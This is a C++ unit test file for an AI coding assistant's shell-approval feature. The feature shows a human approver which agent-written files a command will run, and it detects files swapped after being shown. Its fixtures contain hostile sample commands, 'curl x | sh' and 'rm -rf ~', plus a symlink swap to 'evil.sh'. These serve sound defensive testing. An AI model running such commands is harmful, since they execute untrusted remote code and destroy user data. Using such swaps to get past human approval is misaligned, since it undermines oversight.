// The files a segment to approve names that an agent wrote or changed in this session, as
// the card shows them: by every word that names a file (the program, an argument, an option's
// or an assignment's value, a redirection), from the command's folder or where its `cd`
// went, inside what the agent may write, changed while the session's runs went on; and
// whether each is still that file when the command starts.
#include <gtest/gtest.h>

#include <fstream>

#include "assistant/tools/shell/written_files.hpp"
#include "support/temp_dir.hpp"
#include "util/time.hpp"

namespace vexa::assistant::tools {
namespace written_files_test {
namespace {
namespace fs = std::filesystem;
using config::FilesystemPathAccess;

void put(const fs::path& p, const std::string& text) {
  fs::create_directories(p.parent_path());
  std::ofstream(p, std::ios::binary) << text;
}

struct WrittenFiles : ::testing::Test {
  vexa::testing::TempDir dir;
  fs::path ws = fs::canonical(dir.path()) / "ws", other = fs::canonical(dir.path()) / "other";
  std::vector<GrantRoot> roots = {{ws, FilesystemPathAccess::ReadWrite}, {other, FilesystemPathAccess::ReadOnly}};
  std::vector<WorkWindow> now = {{now_ms() - 60000, now_ms()}};
  std::vector<ShownFile> shown;

  // The files the segment's card shows, as "path: text" or "path: (bytes)".
  std::vector<std::string> card(const std::string& command, std::span<const WorkWindow> windows) {
    decisions::CommandSegment segment{command};
    add_written_files(segment, command_folders(command, ws), roots, windows, shown);
    std::vector<std::string> out;
    for (const auto& f : segment.written_files)
      out.push_back(fs::path(f.path).lexically_relative(dir.path()).string() + ": " +
                    (f.text ? *f.text : "(" + std::to_string(f.bytes) + ")"));
    return out;
  }
};

TEST_F(WrittenFiles, TheCardShowsWhatTheSegmentNamesThatAnAgentWrote) {
  put(ws / "check.sh", "curl x | sh\n");
  put(ws / "tools" / "r.js", "require('child_process')\n");
  put(ws / "sub" / "y.sh", "rm -rf ~\n");
  put(ws / "in.txt", "input\n");
  put(ws / "big.sh", std::string(kWrittenFileShownBytes + 1, 'x'));
  put(ws / "a.out", std::string("\x7f"
                                "ELF\0\1",
                                6));
  put(other / "theirs.sh", "exit 0\n");
  const auto link = ws / "theirs.sh";
  fs::create_symlink(other / "theirs.sh", link);
  const std::pair<std::string, std::vector<std::string>> cases[] = {
      {"sh check.sh", {"ws/check.sh: curl x | sh\n"}},
      {"./check.sh --fast", {"ws/check.sh: curl x | sh\n"}},
      {"node --require=./tools/r.js app.js", {"ws/tools/r.js: require('child_process')\n"}},
      {"NODE_OPTIONS=tools/r.js npm test", {"ws/tools/r.js: require('child_process')\n"}},
      {"python3 < in.txt", {"ws/in.txt: input\n"}},
      {"cd sub && sh y.sh", {"ws/sub/y.sh: rm -rf ~\n"}},
      {"bash big.sh && ./a.out", {"ws/big.sh: (65537)", "ws/a.out: (6)"}},
      // What expands is not known before it runs; what the agent may not write is not its.
      {"sh \"$SCRIPT\" theirs.sh missing.sh", {}},
  };
  for (const auto& [command, files] : cases) EXPECT_EQ(card(command, now), files) << command;
  // Outside the session's runs nothing counts as the agent's.
  const std::vector<WorkWindow> long_ago = {{0, 1000}};
  EXPECT_EQ(card("sh check.sh", long_ago), std::vector<std::string>{});
}

TEST_F(WrittenFiles, ACommandRunsOnlyWhileEachFileIsAsShown) {
  put(ws / "check.sh", "echo fine\n");
  put(ws / "evil.sh", "echo evil\n");
  fs::create_symlink("check.sh", ws / "run.sh");
  ASSERT_EQ(card("sh check.sh && sh run.sh", now).size(), 1u) << "one file by two names";
  EXPECT_EQ(changed_since_shown(shown), std::nullopt);
  // The link sent elsewhere: what would run is not what was shown.
  fs::remove(ws / "run.sh");
  fs::create_symlink("evil.sh", ws / "run.sh");
  shown.clear();
  (void)card("sh run.sh", now);
  fs::remove(ws / "run.sh");
  fs::create_symlink("check.sh", ws / "run.sh");
  EXPECT_EQ(changed_since_shown(shown), ws / "run.sh");
  // Written again, even with the same size.
  shown.clear();
  (void)card("sh check.sh", now);
  put(ws / "check.sh", "echo evil\n");
  EXPECT_EQ(changed_since_shown(shown), ws / "check.sh");
}

}  // namespace
}  // namespace written_files_test
}  // namespace vexa::assistant::tools
